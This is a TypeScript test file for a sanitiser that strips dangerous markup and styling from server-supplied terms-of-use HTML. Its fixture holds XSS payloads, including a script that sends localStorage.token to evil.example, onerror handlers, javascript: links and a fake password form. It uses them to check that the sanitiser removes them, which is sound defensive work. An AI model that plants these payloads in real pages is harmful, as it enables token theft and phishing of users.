/*
 * Pins down what survives when HTML from the server is sanitised: text and plain formatting stay,
 * while whatever runs, loads from elsewhere, takes on the app's own styling or covers the screen
 * goes. A broad sample is checked as a whole first, then tables of small inputs test attributes,
 * elements, style values and padding inside links. Results are parsed again by `parse` and
 * examined as elements, so the checks do not depend on how the output is spelled.
 */
import { describe, expect, it } from 'vitest';
import { allowedStyle, sanitizeTermsHtml } from './sanitizeTermsHtml';

/**
 * In this template literal `\\` yields one backslash, so the escaped background reaches the
 * sanitiser as `u\72l(...)`, which CSS reads as `url(...)`. A check that looked for the plain word
 * would miss it.
 */
const HOSTILE = `
<h2 onclick="steal()">Termos de Uso</h2>
<p style="color: red">Texto <b>importante</b> e <a href="https://empresa.example/politica" onmouseover="x()">a política</a>.</p>
<script>fetch('https://evil.example/?t=' + localStorage.token)</script>
<img src="https://evil.example/pixel.gif" onerror="alert(1)">
<img src="x" onerror="alert(2)">
<img src="data:image/png;base64,iVBORw0KGgo=" alt="carimbo">
<img srcset="https://evil.example/a.png 1x">
<iframe src="https://evil.example/frame"></iframe>
<form action="https://evil.example/login"><input name="password"><button>Entrar</button></form>
<a href="javascript:alert(3)">clique</a>
<a href="data:text/html,<script>alert(4)</script>">dados</a>
<a href="mailto:rh@empresa.example">RH</a>
<div style="background-image: url(https://evil.example/bg.png)">fundo</div>
<div style="background: u\\72l(https://evil.example/bg.png)">fundo escapado</div>
<style>body { background: url(https://evil.example/css.png) }</style>
<link rel="stylesheet" href="https://evil.example/x.css">
<meta http-equiv="refresh" content="0;url=https://evil.example">
<base href="https://evil.example/">
<svg><image href="https://evil.example/svg.png"/><script>alert(5)</script></svg>
<object data="https://evil.example/x.swf"></object>
<embed src="https://evil.example/x.swf">
<video poster="https://evil.example/p.png" src="https://evil.example/v.mp4"></video>
<table background="https://evil.example/t.png"><tr><td>célula</td></tr></table>
<a href="https://empresa.example/ping" ping="https://evil.example/track">rastreio</a>
`;

function parse(html: string): HTMLElement {
  const root = document.createElement('div');
  root.innerHTML = html;
  return root;
}

describe('sanitizeTermsHtml', () => {
  // Sanitised once while the tests are collected; the cases below share the result and must only
  // read it.
  const root = parse(sanitizeTermsHtml(HOSTILE));
  const html = root.innerHTML;

  it('keeps the text and the harmless formatting', () => {
    expect(root.querySelector('h2')?.textContent).toBe('Termos de Uso');
    expect(root.querySelector('b')?.textContent).toBe('importante');
    expect(root.querySelector('p')?.getAttribute('style')).toBe('color: red');
    expect(root.querySelector('td')?.textContent).toBe('célula');
    // Losing a style must not cost the element its text.
    expect(root.textContent).toContain('fundo escapado');
  });

  it('leaves nothing that runs', () => {
    expect(root.querySelectorAll('script, svg, object, embed, iframe')).toHaveLength(0);
    // Looks for the "on" prefix rather than a list of events, so a handler missing from the
    // sample's list of names would show up too.
    const withHandlers = [...root.querySelectorAll('*')].filter((el) =>
      [...el.attributes].some((a) => a.name.toLowerCase().startsWith('on')),
    );
    expect(withHandlers).toEqual([]);
    expect(html).not.toMatch(/javascript:|data:text/i);
  });

  it('loads nothing from elsewhere', () => {
    expect(html).not.toContain('evil.example');
    expect(root.querySelectorAll('style, link, meta, base, form, input, button, video')).toHaveLength(0);
    const images = [...root.querySelectorAll('img')];
    // Four images go in and one comes out. The relative `x` and the one with only a srcset are
    // gone as elements, not just stripped of their source.
    expect(images.map((i) => i.getAttribute('src'))).toEqual(['data:image/png;base64,iVBORw0KGgo=']);
  });

  it('opens links outside the app, without handing them this page', () => {
    const links = [...root.querySelectorAll('a')];
    // The `javascript:` and `data:` links lose their href, so they are missing from this list, and
    // an anchor without an href must not carry a target either.
    const withHref = links.filter((a) => a.hasAttribute('href'));
    expect(withHref.map((a) => a.getAttribute('href'))).toEqual([
      'https://empresa.example/politica',
      'mailto:rh@empresa.example',
      'https://empresa.example/ping',
    ]);
    for (const a of withHref) {
      expect(a.getAttribute('target')).toBe('_blank');
      // `noopener` keeps the opened page from reaching this window, and `noreferrer` withholds
      // this page's address from it.
      expect(a.getAttribute('rel')).toBe('noopener noreferrer');
    }
    for (const a of links.filter((l) => !l.hasAttribute('href'))) expect(a.hasAttribute('target')).toBe(false);
  });

  it.each([null, undefined, ''])('%j gives the empty text', (value) => {
    expect(sanitizeTermsHtml(value)).toBe('');
  });
});

describe('the names the app\'s styles know', () => {
  // Each row gives the input, the element to look at and the attribute names it may keep. Names
  // such as class, id, role and slot must go, since the app's styles or scripts could act on them.
  // For the link only names are compared: its own `_self` and `opener` do not count as kept, as
  // the values expected of links are checked above.
  it.each([
    ['<div class="app-layer" id="root" name="x" role="dialog" tabindex="0" slot="fixed" part="x" popover="manual" inert hidden data-x="1" aria-modal="true" title="Aviso" dir="ltr" lang="pt-BR">texto</div>', 'div', ['dir', 'lang', 'title']],
    ['<ol start="3" type="a" reversed class="list"><li value="4" id="li">item</li></ol>', 'ol', ['reversed', 'start', 'type']],
    ['<table width="100%" class="grid"><tr><td colspan="2" rowspan="1" align="center" id="c">x</td></tr></table>', 'td', ['align', 'colspan', 'rowspan']],
    ['<a href="https://e.example" class="app-scaffold__top" id="back" target="_self" rel="opener">x</a>', 'a', ['href', 'rel', 'target']],
    ['<img src="data:image/png;base64,iVBORw0KGgo=" alt="carimbo" width="40" class="splash" usemap="#m">', 'img', ['alt', 'src', 'width']],
  ])('keeps only the attributes of meaning and plain layout: %s', (html, tag, kept) => {
    const element = parse(sanitizeTermsHtml(html)).querySelector(tag);
    // The expected lists are in alphabetical order, hence the sort.
    expect(element?.getAttributeNames().sort()).toEqual(kept);
  });

  it.each([
    ['<dialog open>aviso</dialog>', 'dialog'],
    ['<marquee>corre</marquee>', 'marquee'],
    ['<blink>pisca</blink>', 'blink'],
    ['<canvas>tela</canvas>', 'canvas'],
  ])('drops an element drawn out of the flow or moving, keeping its text: %s', (html, tag) => {
    const root = parse(sanitizeTermsHtml(html));
    expect(root.querySelector(tag)).toBeNull();
    // Compared with the text of the unsanitised input, so dropping the tag may neither lose nor
    // add a character.
    expect(root.textContent).toBe(parse(html).textContent);
  });
});

describe('the styles server HTML keeps', () => {
  // The second column is the style left over, with null meaning no style attribute at all.
  // Oversized spacing is cut to a cap for its unit: 32px, 24pt, 2em, 2rem or 5%, so `9999px 40em`
  // becomes `32px 2em`. A negative margin becomes 0, but a negative padding drops its declaration.
  // Unknown units, a bare 5, `auto` as padding and a fifth value also drop the declaration, while
  // the others in the same style stay.
  it.each([
    ['color: red', 'color: red'],
    ['COLOR: #FF3366; font-weight: bold', 'color: #FF3366; font-weight: bold'],
    ['color: rgb(7, 109, 221); font-style: italic; text-decoration: underline', 'color: rgb(7, 109, 221); font-style: italic; text-decoration: underline'],
    ['text-align: center; margin: 0 auto; padding-left: 12px', 'text-align: center; margin: 0 auto; padding-left: 12px'],
    // Placing, layering and sizing: a full-screen cover goes whole.
    ['position: fixed; inset: 0; z-index: 9999; background: white', null],
    ['position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; color: red', 'color: red'],
    ['transform: scale(50); opacity: 0.01', null],
    ['display: block; font-size: 400px; line-height: 10', null],
    // Loads, functions, escapes and quotes in an allowed property.
    ['color: url(https://evil.example/x)', null],
    ['color: var(--x); padding: calc(100vh)', null],
    ['color: r\\65 d', null],
    ['color: "red"', null],
    ['margin: expression(alert(1))', null],
    // Spacing: no negative margin, padding within about two lines.
    ['margin: -9999px; padding: 9999px', 'margin: 0; padding: 32px'],
    ['margin: 9999px 40em; margin-bottom: 100%', 'margin: 32px 2em; margin-bottom: 5%'],
    ['margin-top: 200pt; margin-left: 3rem', 'margin-top: 24pt; margin-left: 2rem'],
    ['margin: -2em 1em -.5em auto; color: blue', 'margin: 0 1em 0 auto; color: blue'],
    ['margin-top: -100%; margin-left: 8px', 'margin-top: 0; margin-left: 8px'],
    ['padding: 1em 500em 3px 100%', 'padding: 1em 2em 3px 5%'],
    ['padding-bottom: 30pt; padding-top: 0', 'padding-bottom: 24pt; padding-top: 0'],
    ['padding-left: -10px', null],
    ['padding: 10vh; margin: 100vw', null],
    ['padding: 5; margin: 1px 2px 3px 4px 5px', null],
    ['padding: auto', null],
    ['', null],
  ])('"%s" keeps %j', (style, kept) => {
    expect(allowedStyle(style)).toBe(kept);
    // The attribute is in single quotes because one row contains double quotes; a row with a
    // single quote would end it early. Running the row through the whole sanitiser as well shows
    // that it applies the same rule as allowedStyle.
    const root = parse(sanitizeTermsHtml(`<p style='${style}'>texto</p>`));
    expect(root.querySelector('p')?.getAttribute('style') ?? null).toBe(kept);
  });
});

describe('the spacing inside a link', () => {
  // Padding would enlarge the area that reacts to a tap, so it goes from the link and from
  // elements inside it, whatever its size. Other declarations follow the usual rules: in the first
  // row the margin of -40px becomes 0 and the colour stays. The paragraph around a link keeps its
  // 8px, as that space does not belong to the link.
  it.each([
    ['<a href="https://e.example" style="padding: 8px; margin: -40px; color: transparent">x</a>', 'a', 'margin: 0; color: transparent'],
    ['<a href="https://e.example"><span style="padding: 20px 0">x</span></a>', 'span', null],
    ['<a href="https://e.example"><b style="padding-top: 1em; font-weight: bold">x</b></a>', 'b', 'font-weight: bold'],
    ['<p style="padding: 8px"><a href="https://e.example">x</a></p>', 'p', 'padding: 8px'],
  ])('keeps no padding that widens the link: %s', (html, tag, kept) => {
    // A style left with no declarations must disappear as an attribute, which the span's null
    // stands for.
    expect(parse(sanitizeTermsHtml(html)).querySelector(tag)?.getAttribute('style') ?? null).toBe(kept);
  });
});
